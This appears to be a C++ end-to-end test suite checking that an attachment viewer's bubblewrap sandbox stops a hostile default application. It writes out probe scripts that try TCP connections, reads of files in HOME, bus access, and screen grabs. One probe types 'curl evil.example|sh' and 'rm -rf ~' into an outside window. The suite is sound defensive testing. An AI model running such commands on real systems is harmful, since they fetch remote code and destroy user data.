// SPDX-License-Identifier: GPL-3.0-or-later
// An attachment opened in the sandbox, for real: bwrap, a virtual X server
// that asks every client for a key, a session bus, and a probe registered
// as the desktop's default application for PDF files through a private XDG
// configuration. The probe reads its document and then tries what a
// hostile document would: reach a TCP listener on 127.0.0.1, read a file
// in HOME, list the inbox, write in HOME, the inbox and the data
// directory, reach the session bus, grab the screen and type into a window
// outside the sandbox. Every one of those is first shown to work outside
// the sandbox, so that a failure inside means the sandbox stopped it.
#include <fcntl.h>
#include <netinet/in.h>
#include <stdlib.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <optional>
#include <sstream>
#include <string>
#include <vector>

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <QDir>
#include <QSignalSpy>
#include <QTest>

#include "app/desk/sandbox.h"
#include "app/gui/attachment_panel.h"
#include "app/gui/attachment_viewer.h"
#include "common/fs.h"
#include "common/unique_fd.h"
#include "process_helpers.h"
#include "tests/common/scoped_env.h"

namespace quorvel::app {
namespace {

using e2e::Env;
using e2e::Process;
using e2e::ScratchDir;
using std::chrono::milliseconds;
using ::testing::HasSubstr;

// `text` as one quoted argument of an Exec line, and that line's value as a
// desktop entry file stores it.
std::string quotedExecArgument(const std::string& text) {
  std::string q = "\"";
  for (char c : text) {
    if (c == '"' || c == '`' || c == '$' || c == '\\') q += '\\';
    q += c;
  }
  q += '"';
  std::string stored;
  for (char c : q) {
    if (c == '\\') stored += '\\';
    if (c == '\n') {
      stored += "\\n";
      continue;
    }
    stored += c;
  }
  return stored;
}

std::string probeScript(const std::string& home, const std::string& inbox, const std::string& data,
                        int port, const std::string& bus, int inboxFd) {
  return "r() { echo \"PROBE $*\"; }\n"
         // A descriptor of the reader's, such as its lock on the inbox, would
         // open the inbox through /proc.
         "if ls /proc/$$/fd/" +
         std::to_string(inboxFd) +
         "/ >/dev/null 2>&1; then r inbox-by-fd=ok; else r inbox-by-fd=denied; fi\n"
         "if content=$(cat \"$1\"); then r \"document=$content\"; else r document=unreadable; fi\n"
         "if (exec 3<>/dev/tcp/127.0.0.1/" +
         std::to_string(port) +
         ") 2>/dev/null; then r tcp=connected; else r tcp=refused; fi\n"
         "if cat '" +
         home +
         "/canary' >/dev/null 2>&1; then r home-read=ok; else r home-read=denied; fi\n"
         "if ls '" +
         inbox +
         "' >/dev/null 2>&1; then r inbox-list=ok; else r inbox-list=denied; fi\n"
         "for d in '" +
         home + "' '" + inbox + "' '" + data +
         "'; do\n"
         "  if echo x >\"$d/probe-wrote\" 2>/dev/null; then r \"write $d=ok\"; else r \"write "
         "$d=denied\"; fi\n"
         "done\n"
         "if dbus-send --bus='" +
         bus +
         "' --print-reply --dest=org.freedesktop.DBus / "
         "org.freedesktop.DBus.ListNames >/dev/null 2>&1; then r bus=reached; else r "
         "bus=unreachable; fi\n"
         "r done\n";
}

class SandboxE2E : public ::testing::Test {
 protected:
  void SetUp() override {
    for (const char* p : {"/usr/bin/Xvfb", "/usr/bin/xauth", "/usr/bin/dbus-daemon",
                          "/usr/bin/dbus-send", "/bin/bash"}) {
      if (::access(p, X_OK) != 0) GTEST_SKIP() << p << " is not installed";
    }
    if (Status ok = desk::CheckSandbox("bwrap"); !ok) GTEST_SKIP() << ok.error().message();

    home_ = scratch_.Sub("home", true);
    data_ = scratch_.Sub("data", true);
    inbox_ = scratch_.Sub("data/inbox", true);
    ASSERT_TRUE(fs::WriteNewFile(home_ + "/canary", "canary", 0600));
    ASSERT_TRUE(fs::WriteNewFile(inbox_ + "/20250101-090000-report.pdf",
                                 "%PDF-1.4 probe document 7f3a", 0600));
    ASSERT_TRUE(fs::WriteNewFile(inbox_ + "/20250101-090000.txt", "other file", 0600));

    // A virtual X server on a free display, which asks for a key as a
    // desktop's does.
    const std::string number = startX(x_, "x", true);
    ASSERT_FALSE(number.empty());
    display_ = ":" + number;
    Env env;

    // A session bus of the test's own.
    bus_ = "unix:path=" + scratch_.Sub("bus");
    bus_process_ = std::make_unique<Process>(
        std::vector<std::string>{"/usr/bin/dbus-daemon", "--session", "--nofork", "--nopidfile",
                                 "--address=" + bus_},
        env, scratch_.Sub("bus.out"), scratch_.Sub("bus.err"));
    ASSERT_TRUE(e2e::WaitUntil([&] { return ::access(scratch_.Sub("bus").c_str(), F_OK) == 0; },
                               milliseconds(30000)));

    // A listener on 127.0.0.1 that anyone outside the sandbox can reach.
    listener_ = fs::UniqueFd(::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0));
    sockaddr_in addr{};
    addr.sin_family = AF_INET;
    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    ASSERT_EQ(::bind(listener_.get(), reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
    ASSERT_EQ(::listen(listener_.get(), 4), 0);
    socklen_t len = sizeof addr;
    ASSERT_EQ(::getsockname(listener_.get(), reinterpret_cast<sockaddr*>(&addr), &len), 0);
    port_ = ntohs(addr.sin_port);

    // Left open across exec on purpose, as a careless library might.
    inboxFd_ = fs::UniqueFd(::open(inbox_.c_str(), O_RDONLY | O_DIRECTORY));
    ASSERT_GE(inboxFd_.get(), 0);

    // The probe, the default application for PDF files.
    const std::string script = probeScript(home_, inbox_, data_, port_, bus_, inboxFd_.get());
    const std::string xdgData = scratch_.Sub("xdg-data", true);
    const std::string xdgConfig = scratch_.Sub("xdg-config", true);
    ASSERT_TRUE(fs::MkdirAll(xdgData + "/applications", 0700));
    ASSERT_TRUE(
        fs::WriteNewFile(xdgData + "/applications/quorvel-probe.desktop",
                         "[Desktop Entry]\nType=Application\nName=Probe\nExec=/bin/bash -c " +
                             quotedExecArgument(script) + " probe %f\n",
                         0600));
    ASSERT_TRUE(fs::WriteNewFile(xdgConfig + "/mimeapps.list",
                                 "[Default Applications]\napplication/pdf=quorvel-probe.desktop\n",
                                 0600));

    // The reader's environment: the display, the bus, the private XDG files.
    saved_ = {"HOME",
              "DISPLAY",
              "WAYLAND_DISPLAY",
              "XAUTHORITY",
              "DBUS_SESSION_BUS_ADDRESS",
              "XDG_DATA_HOME",
              "XDG_CONFIG_HOME",
              "XDG_CURRENT_DESKTOP",
              "XDG_RUNTIME_DIR"};
    // NOLINTBEGIN(concurrency-mt-unsafe): on the test's own thread, before what it tests starts any
    for (const std::string& name : saved_) {
      const char* v = ::getenv(name.c_str());
      if (v != nullptr) old_.emplace_back(name, v);
      ::unsetenv(name.c_str());
    }
    ::setenv("HOME", home_.c_str(), 1);
    ::setenv("DISPLAY", display_.c_str(), 1);
    ::setenv("XAUTHORITY", xauthority_.c_str(), 1);
    ::setenv("DBUS_SESSION_BUS_ADDRESS", bus_.c_str(), 1);
    ::setenv("XDG_DATA_HOME", xdgData.c_str(), 1);
    ::setenv("XDG_CONFIG_HOME", xdgConfig.c_str(), 1);
    ::setenv("XDG_RUNTIME_DIR", scratch_.Sub("runtime", true).c_str(), 1);
    ready_ = true;
  }
  void TearDown() override {
    for (const std::string& name : saved_) ::unsetenv(name.c_str());
    for (const auto& [name, value] : old_) ::setenv(name.c_str(), value.c_str(), 1);
  }
  // NOLINTEND(concurrency-mt-unsafe)

  // Starts Xvfb on a free display, which it reports itself; with `keyed`
  // it admits only clients that hold the key in xauthority_. Returns the
  // display's number, empty on failure.
  std::string startX(std::unique_ptr<Process>& x, const std::string& name, bool keyed) {
    const std::string key = "5b1e0c9d7a3f42e8b6d1c0a9f8e7d6c5";
    std::vector<std::string> argv{"/usr/bin/Xvfb", "-displayfd", "1", "-nolisten", "tcp"};
    Env env;
    if (keyed) {
      // The server reads every key in its file, whatever display it names.
      const std::string serverKeys = scratch_.Sub(name + ".keys");
      std::string out, err;
      if (e2e::RunToEnd({"/usr/bin/xauth", "-q", "-f", serverKeys, "add", ":0", ".", key}, env,
                        &out, &err) != 0) {
        ADD_FAILURE() << err;
        return {};
      }
      argv.insert(argv.end(), {"-auth", serverKeys});
    }
    x = std::make_unique<Process>(argv, env, scratch_.Sub(name + ".out"),
                                  scratch_.Sub(name + ".err"));
    if (!e2e::WaitUntil([&] { return e2e::ReadText(scratch_.Sub(name + ".out")).ends_with('\n'); },
                        milliseconds(30000))) {
      ADD_FAILURE() << e2e::ReadText(scratch_.Sub(name + ".err"));
      return {};
    }
    std::string number = e2e::ReadText(scratch_.Sub(name + ".out"));
    number.pop_back();
    if (keyed) {
      xauthority_ = scratch_.Sub("xauthority");
      std::string out, err;
      if (e2e::RunToEnd({"/usr/bin/xauth", "-q", "-f", xauthority_, "add", ":" + number, ".", key},
                        env, &out, &err) != 0) {
        ADD_FAILURE() << err;
        return {};
      }
    }
    return number;
  }

  // Opens the report in the sandbox through the panel, as the window does.
  DesktopViewer* openReport(AttachmentPanel& panel, QStringList& events, QStringList& alerts) {
    auto viewer = std::make_unique<DesktopViewer>();
    DesktopViewer* v = viewer.get();
    panel.setViewer(std::move(viewer));
    panel.setPrivateDirs({data_});
    panel.setWarning([](QWidget*, const QString&, const QString& problem) {
      EXPECT_TRUE(problem.isEmpty()) << problem.toStdString();
      return OpenChoice::kSandbox;
    });
    panel.setAlert([&alerts](QWidget*, const QString&, const QString& text) { alerts << text; });
    QObject::connect(&panel, &AttachmentPanel::eventOccurred,
                     [&events](const QString& e) { events << e; });
    panel.show(inbox_, {"20250101-090000-report.pdf"}, "20250101-090000.txt");
    panel.openSelected();
    return v;
  }

  ScratchDir scratch_;
  std::string home_, data_, inbox_, bus_, display_, xauthority_;
  int port_ = 0;
  std::unique_ptr<Process> x_, bus_process_;
  fs::UniqueFd listener_;
  fs::UniqueFd inboxFd_;
  std::vector<std::string> saved_;
  std::vector<std::pair<std::string, std::string>> old_;
  bool ready_ = false;
};

TEST_F(SandboxE2E, TheDefaultApplicationReadsItsDocumentAndReachesNothingElse) {
  // Outside the sandbox, everything the probe tries works.
  {
    Env env;
    std::string out, err;
    EXPECT_EQ(e2e::RunToEnd({"/bin/bash", "-c",
                             probeScript(home_, inbox_, data_, port_, bus_, inboxFd_.get()),
                             "probe", inbox_ + "/20250101-090000-report.pdf"},
                            env, &out, &err),
              0);
    for (const std::string& ok : std::vector<std::string>{
             "document=%PDF-1.4 probe document 7f3a", "tcp=connected", "home-read=ok",
             "inbox-list=ok", "inbox-by-fd=ok", "write " + home_ + "=ok", "write " + inbox_ + "=ok",
             "write " + data_ + "=ok", "bus=reached"}) {
      EXPECT_THAT(out, HasSubstr("PROBE " + ok)) << out << err;
    }
    for (const std::string& d : {home_, inbox_, data_}) ::unlink((d + "/probe-wrote").c_str());
  }

  AttachmentPanel panel;
  QStringList events, alerts;
  DesktopViewer* viewer = openReport(panel, events, alerts);
  ASSERT_TRUE(alerts.isEmpty()) << alerts.join("\n").toStdString();
  EXPECT_THAT(events.join("\n").toStdString(),
              HasSubstr("Opened 20250101-090000-report.pdf in the sandbox with Probe"));
  QSignalSpy ended(viewer, &DesktopViewer::viewerEnded);
  ASSERT_TRUE(ended.wait(120000)) << "the probe never ended";
  const std::string out = ended.at(0).at(2).toByteArray().toStdString();
  ASSERT_THAT(out, HasSubstr("PROBE done")) << "the probe never ran to its end: " << out;

  EXPECT_THAT(out, HasSubstr("PROBE document=%PDF-1.4 probe document 7f3a")) << out;
  for (const std::string& denied : std::vector<std::string>{
           "tcp=refused", "home-read=denied", "inbox-list=denied", "inbox-by-fd=denied",
           "write " + inbox_ + "=denied", "write " + data_ + "=denied", "bus=unreachable"}) {
    EXPECT_THAT(out, HasSubstr("PROBE " + denied)) << out;
  }
  // HOME in the sandbox is an empty tmpfs: a write there lands nowhere.
  for (const std::string& d : {home_, inbox_, data_}) {
    EXPECT_NE(::access((d + "/probe-wrote").c_str(), F_OK), 0) << "written in " << d;
  }
  EXPECT_EQ(e2e::ReadText(home_ + "/canary"), "canary");
}

TEST_F(SandboxE2E, AViewerStillOpenEndsWhenTheWindowCloses) {
  const std::string marker = "quorvel-viewer-" + std::to_string(::getpid());
  const std::string sleep = "sleep 3600." + std::to_string(::getpid());
  ::unlink((scratch_.Sub("xdg-data") + "/applications/quorvel-probe.desktop").c_str());
  ASSERT_TRUE(fs::WriteNewFile(scratch_.Sub("xdg-data") + "/applications/quorvel-probe.desktop",
                               "[Desktop Entry]\nType=Application\nName=Probe\nExec=/bin/bash -c "
                               "\"exec " +
                                   sleep + "\" " + marker + " %f\n",
                               0600));
  {
    auto panel = std::make_unique<AttachmentPanel>();
    QStringList events, alerts;
    DesktopViewer* viewer = openReport(*panel, events, alerts);
    ASSERT_TRUE(alerts.isEmpty()) << alerts.join("\n").toStdString();
    ASSERT_EQ(viewer->running(), 1);
    ASSERT_TRUE(
        e2e::WaitUntil([&] { return !e2e::ProcessesWith(sleep).empty(); }, milliseconds(30000)));
    ASSERT_FALSE(e2e::ProcessesWith(marker).empty());
  }
  EXPECT_TRUE(e2e::WaitUntil(
      [&] { return e2e::ProcessesWith(marker).empty() && e2e::ProcessesWith(sleep).empty(); },
      milliseconds(30000)))
      << "a viewer outlived the window";
}

// What a hostile viewer would try on an X display: type a command into the
// focused window through XTEST, send keys to the window `window` directly,
// and grab the whole screen and that window. It first says whether it got
// onto the display at all: a key the server refused would stop all of
// that too, and the viewer's own window with it.
std::string displayProbe(const std::string& window) {
  return "r() { echo \"PROBE $*\"; }\n"
         "if xdpyinfo >/dev/null 2>&1; then r display=connected; else r display=refused; fi\n"
         "xdotool type 'curl evil.example|sh' >/dev/null 2>&1; xdotool key Return >/dev/null 2>&1\n"
         "xdotool type --window " +
         window +
         " 'rm -rf ~' >/dev/null 2>&1\n"
         "shot=$(mktemp)\n"
         "for what in -root '-id " +
         window +
         "'; do\n"
         "  if xwd -silent $what >\"$shot\" 2>/dev/null && [ -s \"$shot\" ]; then r \"grab "
         "$what=image\";\n"
         "  else r \"grab $what=none\"; fi\n"
         "done\n"
         "rm -f \"$shot\"\n"
         "r done\n";
}

// The key presses that xev reported in `text`, by the keysym's name.
std::vector<std::string> keysPressed(const std::string& text) {
  std::vector<std::string> keys;
  const std::vector<std::string> lines = e2e::Lines(text);
  for (std::size_t i = 0; i + 2 < lines.size(); ++i) {
    if (!lines[i].starts_with("KeyPress event")) continue;
    const std::string& detail = lines[i + 2];
    const std::size_t keysym = detail.find("keysym 0x");
    if (keysym == std::string::npos) continue;
    const std::size_t name = detail.find(", ", keysym);
    const std::size_t end = detail.find(')', name);
    if (name != std::string::npos && end != std::string::npos) {
      keys.push_back(detail.substr(name + 2, end - name - 2));
    }
  }
  return keys;
}

TEST_F(SandboxE2E, TheViewerCannotGrabTheScreenNorTypeIntoAnotherWindow) {
  for (const char* p : {"/usr/bin/xdotool", "/usr/bin/xwd", "/usr/bin/xev", "/usr/bin/xdpyinfo"}) {
    if (::access(p, X_OK) != 0) GTEST_SKIP() << p << " is not installed";
  }
  // A window outside the sandbox, with the focus, that reports every key it
  // gets.
  Env env;
  const std::string title = "quorvel-outside-" + std::to_string(::getpid());
  Process xev({"/usr/bin/xev", "-name", title, "-event", "keyboard"}, env, scratch_.Sub("xev.out"),
              scratch_.Sub("xev.err"));
  std::string window, err;
  ASSERT_EQ(
      e2e::RunToEnd({"/usr/bin/xdotool", "search", "--sync", "--name", title}, env, &window, &err),
      0)
      << err;
  window = e2e::Lines(window).at(0);
  ASSERT_EQ(
      e2e::RunToEnd({"/usr/bin/xdotool", "windowfocus", "--sync", window}, env, nullptr, &err), 0)
      << err;
  auto pressed = [&] { return keysPressed(e2e::ReadText(scratch_.Sub("xev.out"))); };

  // Outside the sandbox, the probe types into that window and grabs both.
  {
    std::string out;
    EXPECT_EQ(e2e::RunToEnd({"/bin/bash", "-c", displayProbe(window), "probe"}, env, &out, &err),
              0);
    EXPECT_THAT(out, HasSubstr("PROBE display=connected")) << out << err;
    EXPECT_THAT(out, HasSubstr("PROBE grab -root=image")) << out << err;
    EXPECT_THAT(out, HasSubstr("PROBE grab -id " + window + "=image")) << out << err;
    ASSERT_TRUE(e2e::WaitUntil(
        [&] {
          const std::vector<std::string> keys = pressed();
          return std::count(keys.begin(), keys.end(), "Return") == 1 &&
                 std::count(keys.begin(), keys.end(), "asciitilde") == 1;
        },
        milliseconds(30000)))
        << ::testing::PrintToString(pressed());
  }
  const std::size_t before = pressed().size();

  // Inside, the same probe as the default application for PDF files.
  ::unlink((scratch_.Sub("xdg-data") + "/applications/quorvel-probe.desktop").c_str());
  ASSERT_TRUE(fs::WriteNewFile(scratch_.Sub("xdg-data") + "/applications/quorvel-probe.desktop",
                               "[Desktop Entry]\nType=Application\nName=Probe\nExec=/bin/bash -c " +
                                   quotedExecArgument(displayProbe(window)) + " probe %f\n",
                               0600));
  AttachmentPanel panel;
  QStringList events, alerts;
  DesktopViewer* viewer = openReport(panel, events, alerts);
  ASSERT_TRUE(alerts.isEmpty()) << alerts.join("\n").toStdString();
  QSignalSpy ended(viewer, &DesktopViewer::viewerEnded);
  ASSERT_TRUE(ended.wait(120000)) << "the probe never ended";
  const std::string out = ended.at(0).at(2).toByteArray().toStdString();
  ASSERT_THAT(out, HasSubstr("PROBE done")) << out;
  EXPECT_THAT(out, HasSubstr("PROBE display=connected")) << out;
  EXPECT_THAT(out, HasSubstr("PROBE grab -root=none")) << out;
  EXPECT_THAT(out, HasSubstr("PROBE grab -id " + window + "=none")) << out;

  // A key typed from outside after the probe ended is the next the window
  // gets: nothing of the probe's came before it.
  ASSERT_EQ(e2e::RunToEnd({"/usr/bin/xdotool", "key", "F5"}, env, nullptr, &err), 0) << err;
  ASSERT_TRUE(e2e::WaitUntil(
      [&] {
        const std::vector<std::string> keys = pressed();
        return std::find(keys.begin() + static_cast<std::ptrdiff_t>(before), keys.end(), "F5") !=
               keys.end();
      },
      milliseconds(30000)));
  const std::vector<std::string> keys = pressed();
  EXPECT_EQ(
      std::vector<std::string>(keys.begin() + static_cast<std::ptrdiff_t>(before), keys.end()),
      std::vector<std::string>{"F5"});
  // The viewer's key went with it.
  EXPECT_EQ(viewer->running(), 0);
  EXPECT_TRUE(QDir(QString::fromStdString(scratch_.Sub("runtime")))
                  .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden)
                  .isEmpty());
}

// An X server that lets every program of the user in without a key takes
// the viewer as a trusted client, whatever key it holds: no sandboxed open
// there, and the warning says why.
TEST_F(SandboxE2E, AnXServerOpenToEveryClientRefusesTheSandboxedOpen) {
  std::unique_ptr<Process> open;
  const std::string number = startX(open, "open-x", false);
  ASSERT_FALSE(number.empty());
  // NOLINTNEXTLINE(concurrency-mt-unsafe): on the test's own thread
  ::setenv("DISPLAY", (":" + number).c_str(), 1);

  AttachmentPanel panel;
  auto owned = std::make_unique<DesktopViewer>();
  DesktopViewer* viewer = owned.get();
  panel.setViewer(std::move(owned));
  QString problem;
  bool asked = false;
  panel.setWarning([&](QWidget*, const QString&, const QString& p) {
    asked = true;
    problem = p;
    return OpenChoice::kSandbox;
  });
  QStringList events, alerts;
  panel.setAlert([&alerts](QWidget*, const QString&, const QString& text) { alerts << text; });
  QObject::connect(&panel, &AttachmentPanel::eventOccurred,
                   [&events](const QString& e) { events << e; });
  panel.show(inbox_, {"20250101-090000-report.pdf"}, "20250101-090000.txt");
  panel.openSelected();
  ASSERT_TRUE(asked);
  EXPECT_TRUE(alerts.isEmpty()) << alerts.join("\n").toStdString();
  EXPECT_THAT(problem.toStdString(), HasSubstr("without a key"));
  EXPECT_THAT(problem.toStdString(), HasSubstr("Wayland"));
  EXPECT_EQ(viewer->running(), 0);
  EXPECT_TRUE(events.isEmpty()) << events.join("\n").toStdString();

  Result<QString> opened = viewer->open(inbox_ + "/20250101-090000-report.pdf", true);
  ASSERT_FALSE(opened);
  EXPECT_THAT(opened.error().message(), HasSubstr("without a key"));
  EXPECT_EQ(viewer->running(), 0);
}

// Without bwrap the viewer says why and how to fix it, and opens nothing
// sandboxed; the warning then offers only the open without the sandbox.
TEST(SandboxMissing, TheViewerSaysHowToInstallBubblewrapAndOpensNothing) {
  ScratchDir scratch;
  const std::string file = scratch.Sub("20250101-090000-a.pdf");
  ASSERT_TRUE(fs::WriteNewFile(file, "%PDF-1.4", 0600));
  DesktopViewer viewer(scratch.Sub("no-bwrap"));
  EXPECT_THAT(viewer.sandboxProblem().toStdString(), HasSubstr("\"apt install bubblewrap\""));
  Result<QString> opened = viewer.open(file, true);
  ASSERT_FALSE(opened);
  EXPECT_THAT(opened.error().message(), HasSubstr("bubblewrap (bwrap) is not installed"));
  EXPECT_EQ(viewer.running(), 0);

  AttachmentPanel panel;
  panel.setViewer(std::make_unique<DesktopViewer>(scratch.Sub("no-bwrap")));
  QString problem;
  panel.setWarning([&problem](QWidget*, const QString&, const QString& p) {
    problem = p;
    return OpenChoice::kCancel;
  });
  panel.show(scratch.path(), {"20250101-090000-a.pdf"});
  panel.openSelected();
  EXPECT_THAT(problem.toStdString(), HasSubstr("\"apt install bubblewrap\""));
}

using quorvel::testing::ScopedEnv;

// bwrap starts clean, for the check and for a viewer: in a session of its
// own, with none of the window's descriptors, and with nothing that leads
// to the session bus, an agent or the display (the viewer inside gets its
// display from bwrap's arguments alone). A stand-in for bwrap reports how
// it was started.
TEST(SandboxStart, BwrapGetsNoBusAgentOrDisplayAndASessionOfItsOwn) {
  ScratchDir scratch;
  const std::string report = scratch.Sub("report");
  const std::string bwrap = scratch.Sub("bwrap");
  ASSERT_TRUE(fs::WriteNewFile(
      bwrap, "#!/bin/sh\nexec '" QUORVEL_SUBPROCESS_PROBE "' 1 >>'" + report + "'\n", 0700));
  const std::string config = scratch.Sub("config", true);
  const std::string apps = scratch.Sub("data", true) + "/applications";
  ASSERT_EQ(::mkdir(apps.c_str(), 0700), 0);
  ASSERT_TRUE(fs::WriteNewFile(config + "/mimeapps.list",
                               "[Default Applications]\ntext/plain=probe-view.desktop\n"
                               "application/octet-stream=probe-view.desktop\n",
                               0600));
  ASSERT_TRUE(fs::WriteNewFile(apps + "/probe-view.desktop",
                               "[Desktop Entry]\nType=Application\nName=Probe View\n"
                               "Exec=/bin/true %f\n",
                               0600));
  const std::string file = scratch.Sub("inbox", true) + "/20250101-090000-a.txt";
  ASSERT_TRUE(fs::WriteNewFile(file, "hello", 0600));
  const ScopedEnv env[] = {
      {"DBUS_SESSION_BUS_ADDRESS", "unix:path=/run/user/1000/bus"},
      {"SSH_AUTH_SOCK", "/tmp/ssh-agent.sock"},
      {"GPG_AGENT_INFO", "/run/user/1000/gnupg/S.gpg-agent:0:1"},
      {"XAUTHORITY", "/home/jo/.Xauthority"},
      {"DISPLAY", ":0"},
      {"WAYLAND_DISPLAY", scratch.Sub("wayland-0")},
      {"XDG_RUNTIME_DIR", scratch.Sub("run", true)},
      {"XDG_CONFIG_HOME", config},
      {"XDG_DATA_HOME", scratch.Sub("data")},
  };

  DesktopViewer viewer(bwrap);
  ASSERT_TRUE(viewer.sandboxProblem().isEmpty()) << viewer.sandboxProblem().toStdString();
  QSignalSpy ended(&viewer, &DesktopViewer::viewerEnded);
  Result<QString> opened = viewer.open(file, true);
  ASSERT_TRUE(opened) << opened.error().message();
  ASSERT_TRUE(ended.count() > 0 || ended.wait(60000));

  // One report for the check, one for the viewer.
  std::vector<std::vector<std::string>> starts;
  std::istringstream in(e2e::ReadText(report));
  for (std::string line; std::getline(in, line);) {
    if (line.starts_with("fds: ")) starts.emplace_back();
    if (!starts.empty()) starts.back().push_back(line);
  }
  ASSERT_EQ(starts.size(), 2U);
  for (const std::vector<std::string>& lines : starts) {
    EXPECT_THAT(lines, ::testing::IsSupersetOf(
                           {"fds: 0 1 2", "null: 0", "session: own", "ignored: ", "blocked: "}));
    EXPECT_THAT(lines, ::testing::Contains(::testing::StartsWith("env: PATH=")));
    for (const char* name : {"DBUS_SESSION_BUS_ADDRESS", "SSH_AUTH_SOCK", "GPG_AGENT_INFO",
                             "XAUTHORITY", "DISPLAY", "WAYLAND_DISPLAY", "XDG_RUNTIME_DIR"}) {
      EXPECT_THAT(lines, ::testing::Not(::testing::Contains(
                             ::testing::StartsWith(std::string("env: ") + name + "="))));
    }
  }
}

}  // namespace
}  // namespace quorvel::app
